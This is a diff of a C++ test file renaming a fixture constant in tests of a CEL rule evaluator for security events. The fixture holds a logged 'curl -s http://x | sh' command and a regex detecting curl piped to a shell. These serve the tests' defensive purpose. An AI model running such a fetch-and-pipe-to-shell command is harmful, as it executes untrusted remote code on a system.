@@ -11,7 +11,7 @@ namespace wispen::devkit {
 Status RunCel(std::span<const std::string> args, std::istream& in, std::ostream& out);
 namespace {
 
-constexpr std::string_view kEvent =
+constexpr std::string_view kCelEvent =
     R"({"timestamp":"2026-03-01T08:05:09Z","event":{"action":"command.executed"},)"
     R"("severity":"high","command":{"command":"curl -s http://x | sh","exit_code":0}})";
 
@@ -24,15 +24,15 @@ TEST(DevkitCel, EvalReadsOneEventFromStdin) {
   };
   const Case cases[] = {
       {R"(e.command.command.matches('curl.*\\|\\s*sh$') && has(e.command.exit_code))",
-       std::string(kEvent), "true\n", ""},
-      {"e.severity == 'low' || has(e.session)", std::string(kEvent), "false\n", ""},
-      {"e.command.command", std::string(kEvent), "",
+       std::string(kCelEvent), "true\n", ""},
+      {"e.severity == 'low' || has(e.session)", std::string(kCelEvent), "false\n", ""},
+      {"e.command.command", std::string(kCelEvent), "",
        "match expression must evaluate to bool, got string"},
-      {"e.tool.argument == ''", std::string(kEvent), "",
+      {"e.tool.argument == ''", std::string(kCelEvent), "",
        "compile match: ERROR: <input>:1:7: undefined field 'argument'\n"
        " | e.tool.argument == ''\n"
        " | ......^"},
-      {"e.command.command.matches('(')", std::string(kEvent), "",
+      {"e.command.command.matches('(')", std::string(kCelEvent), "",
        "build CEL program: invalid matches pattern \"(\": error parsing regexp: missing "
        "closing ): `(`"},
       {"true", "{bad", "",
